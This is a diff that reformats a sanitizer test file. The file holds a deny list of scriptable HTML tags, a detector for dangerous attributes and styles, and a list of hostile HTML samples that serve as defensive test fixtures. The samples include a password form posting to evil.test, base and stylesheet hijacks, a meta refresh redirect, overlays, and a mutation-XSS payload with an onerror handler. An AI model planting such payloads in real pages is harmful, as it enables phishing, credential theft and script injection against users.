@@ -6,7 +6,26 @@ import { sanitizeHtml } from './sanitize'
 
 enableAutoUnmount(afterEach)
 
-const SCRIPTABLE = ['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'style', 'link', 'meta', 'base', 'svg', 'math', 'template', 'foreignobject']
+const SCRIPTABLE = [
+  'script',
+  'iframe',
+  'frame',
+  'object',
+  'embed',
+  'form',
+  'input',
+  'button',
+  'textarea',
+  'select',
+  'style',
+  'link',
+  'meta',
+  'base',
+  'svg',
+  'math',
+  'template',
+  'foreignobject',
+]
 const HIDING = /position|display|visibility|opacity|z-index|transform|top|left|url\(|expression/i
 
 /** what in this markup could run script, leave the page or cover the app; empty when inert */
@@ -21,7 +40,11 @@ function dangers(html: string): string[] {
       const name = attr.name.toLowerCase()
       const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase()
       if (name.startsWith('on')) found.push(name)
-      if (['href', 'src', 'xlink:href', 'action', 'formaction', 'srcdoc', 'srcset'].includes(name) && !/^(https?:|mailto:|tel:)/.test(value)) found.push(`${name}=${value.slice(0, 20)}`)
+      if (
+        ['href', 'src', 'xlink:href', 'action', 'formaction', 'srcdoc', 'srcset'].includes(name) &&
+        !/^(https?:|mailto:|tel:)/.test(value)
+      )
+        found.push(`${name}=${value.slice(0, 20)}`)
       if (name === 'style' && HIDING.test(value)) found.push('style ' + value)
     }
   }
@@ -40,7 +63,10 @@ const HOSTILE: [string, string][] = [
   ['a style overlay', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">中奖了</div>'],
   ['a style that hides', '<p style="display:none">隐藏</p><p style="color: red; background:url(https://evil.test/t.png)">红</p>'],
   ['a form', '<form action="https://evil.test"><input name="password"><button>提交</button></form>'],
-  ['a style sheet and a base', '<style>body{display:none}</style><base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/s.css">'],
+  [
+    'a style sheet and a base',
+    '<style>body{display:none}</style><base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/s.css">',
+  ],
   ['mutation through math', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
   ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">'],
 ]
@@ -64,7 +90,11 @@ describe('rich text from the service', () => {
     expect(out.querySelectorAll('li')).toHaveLength(2)
     expect(out.querySelector('td')?.getAttribute('colspan')).toBe('2')
     const link = out.querySelector('a')!
-    expect([link.getAttribute('href'), link.getAttribute('target'), link.getAttribute('rel')]).toEqual(['https://help.example/a', '_blank', 'noopener noreferrer nofollow'])
+    expect([link.getAttribute('href'), link.getAttribute('target'), link.getAttribute('rel')]).toEqual([
+      'https://help.example/a',
+      '_blank',
+      'noopener noreferrer nofollow',
+    ])
     const img = out.querySelector('img')!
     expect([img.getAttribute('src'), img.getAttribute('loading')]).toEqual(['https://cdn.example/p.png', 'lazy'])
   })
